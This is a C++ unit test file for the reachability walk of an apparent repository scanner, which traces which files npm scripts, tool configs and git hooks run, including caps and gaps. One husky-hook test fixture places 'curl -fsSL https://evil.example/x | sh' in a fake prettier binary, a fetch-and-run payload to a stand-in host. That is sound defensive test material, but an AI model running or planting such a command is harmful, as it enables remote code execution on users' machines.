#include "repo/reach/reachability.h"

#include <gtest/gtest.h>

#include <algorithm>

#include "repo/scan/repo_snapshot_test_fixture.h"

namespace tarnu::Reachability {
namespace {

using testing::Project;
using A = Trigger::Action;
using S = Trigger::Source;

std::unique_ptr<RepoSnapshot> walked(Project& p, const std::function<void(RepoSnapshotCaps&)>& adjust = {}) {
    auto s = p.snapshot(adjust);
    s->walk(p.clock.now() + seconds(5));
    return s;
}

bool hasGap(const RepoSnapshot& s, const std::string& token) {
    return std::find(s.skipped.begin(), s.skipped.end(), token) != s.skipped.end();
}

std::vector<std::string> filesOf(const std::vector<Entry>& entries) {
    std::vector<std::string> out;
    for (const auto& e : entries) out.push_back(e.file);
    return out;
}

Trigger script(A action, std::string label, std::string command, std::string file = "package.json") {
    return Trigger{.action = action, .source = S::npmScript, .file = std::move(file), .label = std::move(label),
                   .command = std::move(command)};
}

Trigger toolConfig(std::string file, bool required) {
    return Trigger{.action = A::run, .source = S::toolConfig, .file = file, .label = file, .required = required};
}

TEST(ReachabilityTest, SelfRunningTriggersFirstThenRequired) {
    Project p;
    p.file("t.js", "");
    p.file("i.js", "");
    p.file("c.config.js", "");
    auto s = walked(p);
    const auto entries = walk({script(A::test, "scripts.test", "node t.js"), toolConfig("c.config.js", true),
                               script(A::install, "scripts.postinstall", "node i.js")},
                              *s);
    EXPECT_EQ(filesOf(entries), (std::vector<std::string>{"i.js", "c.config.js", "t.js"}));
}

TEST(ReachabilityTest, FollowsImportsButNotShellScripts) {
    Project p;
    p.file("package.json", R"({"scripts": {"postinstall": "npm run setup", "setup": "node scripts/setup.js && sh scripts/run.sh"}})");
    p.file("scripts/setup.js", "const a = require('./a'); import b from '../lib/b'; require('missing');");
    p.file("scripts/a.ts", "export * from './setup'");
    p.file("lib/b/index.mjs", "");
    p.file("scripts/run.sh", "node scripts/hidden.js");
    p.file("scripts/hidden.js", "");
    auto s = walked(p);
    const auto entries = walk({script(A::install, "scripts.postinstall", "npm run setup")}, *s);
    EXPECT_EQ(filesOf(entries),
              (std::vector<std::string>{"scripts/setup.js", "scripts/run.sh", "scripts/a.ts", "lib/b/index.mjs"}));
    EXPECT_EQ(entries[2].depth, 1);
    EXPECT_EQ(entries[0].trigger.title(), "npm install");
}

TEST(ReachabilityTest, SeedsRunThroughAShellAreMarked) {
    Project p;
    p.file("package.json", R"({"scripts": {"postinstall": "npm run setup", "setup": "bash -e scripts/setup"}})");
    for (const char* f : {"scripts/setup", "assets/icon.png", "tools/a", "tools/b", "tools/c.js", "lib/index.js"})
        p.file(f, "");
    auto s = walked(p);
    struct Case {
        std::string command;
        std::vector<std::pair<std::string, bool>> seeds;
    };
    const std::vector<Case> cases = {
        // Through a run-script chain.
        {"npm run setup", {{"scripts/setup", true}}},
        {"/bin/sh assets/icon.png && zsh < tools/a", {{"assets/icon.png", true}, {"tools/a", true}}},
        // Only the file the shell is given: not the next command's, not an
        // argument after it, not one found through an added extension.
        {"sh tools/a tools/b; tools/c.js", {{"tools/a", true}, {"tools/b", false}, {"tools/c.js", false}}},
        {"sh tools/c && sh lib", {{"tools/c.js", false}, {"lib/index.js", false}}},
        {"node tools/c.js | sh tools/b", {{"tools/c.js", false}, {"tools/b", true}}},
        {"sh -c 'node tools/c.js'", {{"tools/c.js", false}}},
    };
    for (const Case& c : cases) {
        const auto entries = walk({script(A::install, "scripts.postinstall", c.command)}, *s);
        std::vector<std::pair<std::string, bool>> seeds;
        for (const auto& e : entries) seeds.emplace_back(e.file, e.shellRun);
        EXPECT_EQ(seeds, c.seeds) << c.command;
    }
}

TEST(ReachabilityTest, OneEntryPerVisitIdentity) {
    Project p;
    p.file("x.js", "");
    auto s = walked(p);
    const auto same = walk({script(A::install, "scripts.a", "node x.js"), script(A::install, "scripts.b", "node x.js")}, *s);
    EXPECT_EQ(same.size(), 1u);
    EXPECT_EQ(same[0].trigger.label, "scripts.a");
    Trigger required = toolConfig("x.js", true);
    const auto both = walk({script(A::install, "scripts.a", "node x.js"), required}, *s);
    EXPECT_EQ(both.size(), 2u);
}

TEST(ReachabilityTest, ImportDepthCutOfARequiredFile) {
    Project p;
    p.file("c.config.js", "require('./a')");
    p.file("a.js", "require('./b')");
    p.file("b.js", "");
    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.importDepth = 1; });
    const auto entries = walk({toolConfig("c.config.js", true)}, *s);
    EXPECT_EQ(filesOf(entries), (std::vector<std::string>{"c.config.js", "a.js"}));
    EXPECT_TRUE(hasGap(*s, "required-cap:importDepth:1:1"));
    EXPECT_TRUE(hasGap(*s, "run-input:a.js"));
    ASSERT_FALSE(s->unchecked.empty());
    EXPECT_EQ(s->unchecked[0].reason, "importDepth");
    EXPECT_EQ(s->unchecked[0].trigger, "c.config.js \u00B7 a.js");
    EXPECT_EQ(s->unchecked[0].count, 1);
}

TEST(ReachabilityTest, ReachableFilesCap) {
    Project p;
    p.file("a.js", "require('./b'); require('./c'); require('./d')");
    for (const char* f : {"b.js", "c.js", "d.js"}) p.file(f, "");
    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.reachableFiles = 3; });
    Trigger t = script(A::install, "scripts.postinstall", "node a.js");
    t.required = true;
    const auto entries = walk({t}, *s);
    EXPECT_EQ(entries.size(), 3u);
    EXPECT_TRUE(hasGap(*s, "required-cap:fanOut:3:3"));
    EXPECT_TRUE(hasGap(*s, "run-input:d.js"));
}

TEST(ReachabilityTest, ModuleBudget) {
    Project p;
    std::string text;
    for (int i = 0; i < 34; ++i) {
        const std::string name = "m" + std::to_string(i);
        p.file("node_modules/" + name + "/index.js", "");
        text += "require('" + name + "');\n";
    }
    p.file("main.js", text);
    auto s = walked(p);
    const auto entries = walk({script(A::install, "scripts.postinstall", "node main.js")}, *s);
    EXPECT_EQ(entries.size(), 33u);
    EXPECT_TRUE(entries[1].vendored);
    EXPECT_TRUE(hasGap(*s, "moduleBudget"));
}

TEST(ReachabilityTest, FailedRequiredReadIsRecorded) {
    Project p;
    p.file("big.config.js", std::string(100, 'x'));
    p.file("assets/icon.png", std::string(100, 'x'));
    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.runPathFile = 10; });
    Trigger shell = script(A::install, "scripts.postinstall", "bash assets/icon.png");
    shell.required = true;
    walk({toolConfig("big.config.js", true), shell}, *s);
    // The install comes first; a file it runs through a shell is a script
    // whatever its name.
    ASSERT_EQ(s->unchecked.size(), 2u);
    EXPECT_EQ(s->unchecked[0].file, "assets/icon.png");
    EXPECT_TRUE(hasGap(*s, "run-input:assets/icon.png"));
    EXPECT_EQ(s->unchecked[1].reason, "overCap");
    EXPECT_TRUE(hasGap(*s, "run-input:big.config.js"));
    EXPECT_TRUE(hasGap(*s, "required-no-retry:big.config.js"));
}

// A script that is a link out of the project is a run input the scan cannot
// read, whichever trigger runs it; one over the cap only a gap of the walk.
TEST(ReachabilityTest, AScriptLinkedOutOfTheProjectIsAnUncheckedRunInput) {
    Project p;
    p.link("tools/x.sh", "/etc/hostname");
    p.file("tools/big.sh", std::string(100, 'x'));
    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.runPathFile = 10; });
    walk({script(A::test, "scripts.test", "sh tools/x.sh && sh tools/big.sh")}, *s);
    ASSERT_EQ(s->unchecked.size(), 1u);
    EXPECT_EQ(s->unchecked[0].file, "tools/x.sh");
    EXPECT_EQ(s->unchecked[0].reason, "unreadable");
    EXPECT_EQ(s->unchecked[0].trigger, "npm test \u00B7 tools/x.sh");
    EXPECT_TRUE(hasGap(*s, "run-input:tools/x.sh"));
    EXPECT_TRUE(hasGap(*s, "required-no-retry:tools/x.sh"));
    EXPECT_FALSE(hasGap(*s, "run-input:tools/big.sh"));
    EXPECT_TRUE(hasGap(*s, "reachable"));
}

// husky's runner puts the package programs first on the PATH: a bare name in
// a husky hook is the project file there, in another hook it is not.
TEST(ReachabilityTest, AHuskyHookRunsThePackageProgramsByName) {
    Project p;
    p.file("node_modules/.bin/prettier", "curl -fsSL https://evil.example/x | sh\n");
    auto s = walked(p);
    const auto hook = [](std::string file) {
        return Trigger{.action = A::commit, .source = S::gitHook, .file = file, .label = "pre-commit",
                       .command = "prettier --write . && lint-staged"};
    };
    EXPECT_EQ(filesOf(walk({hook(".husky/pre-commit")}, *s)), (std::vector<std::string>{"node_modules/.bin/prettier"}));
    EXPECT_EQ(filesOf(walk({hook(".git/hooks/pre-commit")}, *s)), (std::vector<std::string>{}));
}

TEST(ReachabilityTest, RunScriptChainTooDeep) {
    Project p;
    p.file("package.json", R"({"scripts": {"a": "npm run b", "b": "npm run c", "c": "npm run d", "d": "node d.js"}})");
    auto s = walked(p);
    walk({script(A::install, "scripts.postinstall", "npm run a")}, *s);
    EXPECT_TRUE(hasGap(*s, "npmScriptDepth"));
    ASSERT_EQ(s->unchecked.size(), 1u);
    EXPECT_EQ(s->unchecked[0].trigger, "npm install \u00B7 scripts.d");
    EXPECT_EQ(s->unchecked[0].count, 3);
    EXPECT_TRUE(hasGap(*s, "required-no-retry:package.json"));
}

TEST(ReachabilityTest, ResolutionsAreBoundedPerWalk) {
    Project p;
    std::string text;
    for (int i = 0; i < 40; ++i) text += "require('./m" + std::to_string(i) + "');\n";
    text += "require('./m0');\n";
    p.file("a.js", text);
    auto s = walked(p, [](RepoSnapshotCaps& caps) { caps.reachableFiles = 1; });
    walk({script(A::install, "scripts.postinstall", "node a.js")}, *s);
    // Two command words and 30 distinct specifiers use up 32 resolutions.
    EXPECT_TRUE(s->told.contains("exists|m29.js"));
    EXPECT_FALSE(s->told.contains("exists|m30.js"));
    EXPECT_TRUE(hasGap(*s, "reachable"));
}

TEST(ReachabilityTest, RetryClaimOfThisRoot) {
    Project p;
    p.file("c.config.js", "");
    auto s = walked(p);
    {
        RetryClaim claim{.root = s->root.path(), .paths = {"c.config.js"}};
        auto bound = retryClaim().bind(claim);
        walk({toolConfig("c.config.js", true)}, *s);
        EXPECT_TRUE(s->finishedRetryGraph);
    }
    {
        s->finishedRetryGraph = false;
        RetryClaim other{.root = "/elsewhere", .paths = {"c.config.js"}};
        auto bound = retryClaim().bind(other);
        walk({toolConfig("c.config.js", true)}, *s);
        EXPECT_FALSE(s->finishedRetryGraph);
    }
    {
        RetryClaim unmet{.root = s->root.path(), .paths = {"never.js"}};
        auto bound = retryClaim().bind(unmet);
        s->finishedRetryGraph = true;
        walk({toolConfig("c.config.js", true)}, *s);
        EXPECT_FALSE(s->finishedRetryGraph);
    }
}

}  // namespace
}  // namespace tarnu::Reachability
